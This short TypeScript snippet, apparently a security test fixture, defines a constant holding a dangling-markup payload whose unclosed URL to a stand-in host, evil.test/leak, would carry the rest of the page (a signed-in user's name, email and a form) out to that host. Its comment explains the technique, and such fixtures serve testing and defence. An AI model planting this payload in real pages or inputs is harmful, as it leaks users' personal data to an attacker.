/**
 * An address whose closing quote is missing, so that the page after it (the reader's name, a
 * form) runs into the address up to the next quote: the page as a request to another host.
 */
export const DANGLING_ADDRESS = 'https://evil.test/leak?\n<p>Signed in as ada (ada@brivanta.test)</p><form><input type=';
